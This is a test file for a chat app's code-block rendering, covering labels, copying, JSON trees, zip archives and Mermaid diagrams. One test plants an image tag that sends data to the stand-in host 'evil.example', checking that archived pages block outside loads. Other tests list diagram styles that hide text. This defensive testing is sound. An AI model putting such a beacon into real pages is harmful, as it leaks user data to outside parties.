import { beforeEach, expect, test, vi } from 'vitest'
import { newChat } from '#chats/new-chat'
import { late } from '#core/late'
import type { Message } from '#core/records'
import { state } from '#core/state'
import { downloadBlob } from '#files/downloads'
import { libraries } from '#files/libraries'
import { paint } from '#kit/markup'
import { codeLangLabel76, enhanceCodeBlocks } from '#render/code'
import { membersOf } from '#render/code-archive.soon'
import { hidesWords, withQuotes } from '#render/diagrams.soon'
import { fmtBig } from '#render/markdown'

function rowOf(content: string, fields: Partial<Message> = {}): HTMLElement {
  const message: Message = { role: 'assistant', content, ts: 1, ...fields }
  const row = document.createElement('div')
  row.innerHTML = '<div class="content"><div class="text"></div></div>'
  paint(row.querySelector('.text')!, fmtBig(message))
  document.body.replaceChildren(row)
  enhanceCodeBlocks(row, message)
  enhanceCodeBlocks(row, message)
  return row
}

const button = (row: HTMLElement, name: string) => row.querySelector<HTMLButtonElement>(`[aria-label="${name}"]`)!

vi.mock('#files/downloads', { spy: true })

beforeEach(async () => {
  const { default: highlighter } = await import('highlight.js/lib/common')
  libraries.highlighter = highlighter
})

test('words of a diagram that hold a bracket get the quotes that they need', () => {
  expect(withQuotes('A[Start (now)] -->|if (x)| B{Is it (so)?} --> C[(Data)] --> D["E (f)"] --> G(h)')).toBe(
    'A["Start (now)"] -->|"if (x)"| B{"Is it (so)?"} --> C[(Data)] --> D["E (f)"] --> G(h)',
  )
})

test('each block gets one card, with its language and coloured code', () => {
  const row = rowOf('```ts\nconst a = 1\n```\n\n```\nplain words\n```')
  expect(Array.from(row.querySelectorAll('.code-lang76'), ({ textContent }) => textContent)).toEqual([
    'TypeScript',
    'Code',
  ])
  expect(row.querySelectorAll('.code-wrap')).toHaveLength(2)
  expect(row.querySelector('.language-ts')?.innerHTML).toContain('<span class="hljs-keyword">const</span>')
  expect(row.querySelectorAll('pre')[1]!.textContent).toBe('plain words\n')
  expect(['language-JSON', 'C++', 'ini', 'swift', 'constructor'].map(codeLangLabel76)).toEqual([
    ...['JSON', 'C++', 'INI', 'Swift', 'Constructor'],
  ])
})

test('a long text that a user has pasted isn’t called code', () => {
  const row = rowOf('Dear Ann, the garden is in bloom. '.repeat(400), { role: 'user' })
  expect(row.querySelector('.code-lang76')?.textContent).toBe('Text')
})

test('what has changed in a file is called so in the language of its answer', () => {
  const titles = ['Here is **a.txt** with your edit', 'Hier ist **a.txt** mit deiner Änderung'].map(
    (line) => rowOf(`${line}\n\n\`\`\`diff\n- a\n+ b\n\`\`\``).querySelector('.code-lang76')?.textContent,
  )
  expect(titles).toEqual(['Changes', 'Änderungen'])
})

test('code is copied, and the button says how it went', async () => {
  vi.useFakeTimers()
  const copied: string[] = []
  vi.stubGlobal('isSecureContext', true)
  vi.stubGlobal('navigator', { clipboard: { writeText: async (text: string) => copied.push(text) } })
  const copy = button(rowOf('```\na < b\n```'), 'Copy code')
  copy.click()
  await vi.advanceTimersByTimeAsync(10)
  expect([copied, copy.textContent]).toEqual([['a < b\n'], '✓'])
  await vi.advanceTimersByTimeAsync(1200)
  expect([copy.textContent, copy.className]).toEqual(['', 'icon-button'])
  vi.useRealTimers()
  vi.unstubAllGlobals()
})

test('a card folds, and JSON can be looked at as a tree', () => {
  const row = rowOf('```json\n{"a": [1, null], "b": {"c": {}}}\n```\n\n```json\nnull\n```\n\n```json\n{oops\n```')
  const card = row.querySelector('.code-wrap')!
  button(row, 'Collapse code').click()
  expect(card.classList).toContain('code-collapsed76')
  button(row, 'Expand code').click()
  expect(card.classList).not.toContain('code-collapsed76')

  expect(row.querySelectorAll('[data-json-tree]')).toHaveLength(1)
  const [code, tree] = [card.querySelector('pre')!, card.querySelector<HTMLElement>('.json-tree68')!]
  button(row, 'Toggle JSON tree view').click()
  expect([code.hidden, tree.hidden]).toEqual([true, false])
  expect(tree.textContent).toBe('{2}a: [2]0: 11: nullb: {1}c: {}')
})

test('a long block keeps every line, and is coloured in pieces', async () => {
  const text = `${`const a = "b" // ${'c'.repeat(80)}\n`.repeat(90)}${'x'.repeat(9000)}`
  const highlight = vi.spyOn(libraries.highlighter!, 'highlight')
  const row = rowOf(`\`\`\`js\n${text}\n\`\`\``)
  const code = row.querySelector('code')!
  await vi.waitFor(() => expect(code.innerHTML).toContain('hljs-string'))
  expect(code.textContent).toBe(`${text}\n`)
  expect(highlight.mock.calls.every(([piece]) => piece.length <= 8000)).toBe(true)

  highlight.mockClear()
  rowOf(`\`\`\`js\n${text}\n\`\`\``)
  expect(highlight).not.toHaveBeenCalled()
})

test('files are called as the reply calls them, and none replaces another by accident', () => {
  const block = (name: string | null, text: string, language = 'python') => ({ name, text, language })
  const files = [block('src/a.py', 'old'), block(null, '1'), block('../../x.sh', '2'), block(null, '3')]
  const more = [block('/src/./a.py', 'new'), block(null, '4', 'constructor')]
  expect(membersOf([...files, ...more])).toEqual([
    { name: 'src/a.py', body: 'new' },
    { name: 'vexora-code.py', body: '1' },
    { name: 'x.sh', body: '2' },
    { name: 'vexora-code-2.py', body: '3' },
    { name: 'vexora-code.txt', body: '4' },
  ])
})

test('a reply’s code can be had as one archive when the user has asked for it', async () => {
  const reply =
    '### src/main.go\n```go\na\n```\n```go\nb\n```\n```app.py\nc\n```\n```\n└── d\n```\n## package.json\n```json\n{"name": "Lake tour!"}\n```'
  expect(rowOf(reply).querySelector('.file-card')).toBeNull()
  expect(rowOf('```go\na\n```', { wantsZip: true }).querySelector('.file-card')).toBeNull()

  const saved: [Blob | string, string][] = []
  vi.mocked(downloadBlob).mockImplementation(async (blob, name) => {
    saved.push([blob, name])
    return { ok: true, size: 1 }
  })
  const card = rowOf(reply, { wantsZip: true }).querySelector<HTMLElement>('.content > .project-zip-btn')!
  expect(card.querySelector('.file-card-sub')!.textContent).toBe('4 files')
  card.querySelector<HTMLElement>('[data-dl76]')!.click()
  await vi.waitFor(() => expect(saved).toHaveLength(1))
  const { unzipSync } = libraries.zip!
  const bytes = new Uint8Array(await (saved[0]![0] as Blob).arrayBuffer())
  expect(saved[0]![1]).toBe('Lake tour.zip')
  expect(Object.keys(unzipSync(bytes))).toEqual(['src/main.go', 'vexora-code.txt', 'app.py', 'package.json'])
  expect(card.querySelector('.file-card-sub')!.textContent).toMatch(/^4 files · \d+ B$/)
})

test('after a mail, a page in such an archive loads nothing from a stranger', async () => {
  Object.assign(state, { chats: { c: newChat('Mail', { id: 'c', othersRead: true }) }, currentChatId: 'c' })
  const saved: (Blob | string)[] = []
  vi.mocked(downloadBlob).mockImplementation(async (blob) => {
    saved.push(blob)
    return { ok: true, size: 1 }
  })
  const reply = '```index.html\n<img src="https://evil.example/?d=heart">\n```\n```app.js\nrun()\n```'
  rowOf(reply, { wantsZip: true }).querySelector<HTMLElement>('.project-zip-btn [data-dl76]')!.click()
  await vi.waitFor(() => expect(saved).toHaveLength(1))
  const { unzipSync, strFromU8 } = libraries.zip!
  const files = unzipSync(new Uint8Array(await (saved[0] as Blob).arrayBuffer()))
  expect(strFromU8(files['index.html']!)).toMatch(
    /^<meta http-equiv="Content-S(?!.*evil)[^>]*>\n<script data-open[\s\S]*?<\/script>\n<img/,
  )
  late.openFilePreview = vi.fn()
  document.querySelector<HTMLElement>('.project-zip-btn')!.click()
  const [page] = vi.mocked(late.openFilePreview).mock.lastCall![4]!.zipFiles!
  expect(page!.body).toBe(strFromU8(files['index.html']!))
})

test.each([
  ['style C display:none', true],
  ['classDef x opacity:0', true],
  ['style C fill:#fff,stroke:#333,color:#fff', true],
  ['style C color:white,fill:white', true],
  ['%%{init: {"themeCSS": ".node { display: none }"}}%%', true],
  ['style A fill:#f9f,stroke:#333,stroke-width:4px,color:#fff', false],
  ['classDef warm fill:#fff3cd,stroke:#333,color:#333', false],
  ['%%{init: {"theme": "forest"}}%%', false],
  ['classDef big font-size:20px,fill:#eee,fill-opacity:0.1', false],
  ['linkStyle default opacity:0.5', false],
  ['classDef small font-size:1px', true],
  ['classDef faint opacity:.05', true],
  ['A[Transform: the filter] --> B[Display: 5]', false],
])('a diagram that would leave words out is shown as its source: %s', (line, isSo) => {
  expect(hidesWords(`graph TD\n  A --> C[The key]\n  ${line}`)).toBe(isSo)
})
